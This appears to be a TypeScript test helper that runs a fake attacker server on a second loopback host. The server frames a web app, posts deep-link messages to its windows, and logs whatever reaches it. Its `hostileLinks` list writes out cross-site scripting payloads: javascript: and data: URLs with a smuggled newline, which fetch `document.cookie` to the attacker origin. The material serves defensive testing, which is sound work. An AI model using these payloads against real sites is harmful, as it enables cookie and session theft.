import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

/**
 * A page of another origin, served by a small server of the test: another loopback host, so it
 * shares neither the app's origin nor its cookies (cookies ignore the port, not the host). It
 * frames the app and its site's login page, and opens the app in a window of its own; whatever
 * reaches it (a stolen cookie, a script that ran) is kept in `hits`.
 */
export async function startAttacker(appOrigin: string, host = '127.0.0.2') {
  const hits: string[] = [];
  const server = createServer((request, response) => {
    const path = request.url ?? '/';
    if (path === '/') {
      response.setHeader('Content-Type', 'text/html; charset=utf-8');
      response.end(attackerPage(appOrigin));
      return;
    }
    if (path === '/favicon.ico') {
      response.statusCode = 404;
      response.end();
      return;
    }
    hits.push(decodeURIComponent(path));
    response.setHeader('Access-Control-Allow-Origin', '*');
    response.statusCode = 204;
    response.end();
  });
  await new Promise<void>((resolve) => server.listen(0, host, resolve));
  const { port } = server.address() as AddressInfo;
  const origin = `http://${host}:${port}`;
  return {
    origin,
    hits,
    /** Links that would run a script on the app's origin and send its cookies here, were they loaded. */
    hostileLinks: (): string[] => {
      const steal = `fetch('${origin}/stolen?'+document.cookie);top.postMessage('script ran','*')`;
      return [
        'javascript://x/a/b%0A<script>',
        `javascript://x/a/b%0A${steal}`,
        `JavaScript:%0a${steal}`,
        `data:text/html,<script>fetch('${origin}/data-ran')</script>`,
        `ftp://${new URL(appOrigin).host}/imovel/apartamento-x/1`,
        `vbscript:msgbox(document.cookie)`,
      ];
    },
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

function attackerPage(appOrigin: string): string {
  const app = JSON.stringify(appOrigin);
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Outra página</title></head>
<body>
  <iframe id="framed-app" title="app" src="${appOrigin}/"></iframe>
  <iframe id="framed-login" title="login" src="${appOrigin}/site/login"></iframe>
  <button id="open-app" type="button">Abrir</button>
  <script>
    var opened = null;
    window.addEventListener('message', function (event) {
      if (event.data === 'script ran') fetch('/script-ran');
    });
    document.getElementById('open-app').addEventListener('click', function () {
      opened = window.open(${app} + '/', 'dorvo');
    });
    /** Posts a link to every window of the app this page holds: the opened one and the frames. */
    window.sendLink = function (link) {
      var targets = [opened, frames[0], frames[1]];
      for (var i = 0; i < targets.length; i++) {
        try { if (targets[i]) targets[i].postMessage({ type: 'dorvo:deep_link', link: link }, '*'); } catch (e) {}
      }
    };
  </script>
</body></html>`;
}
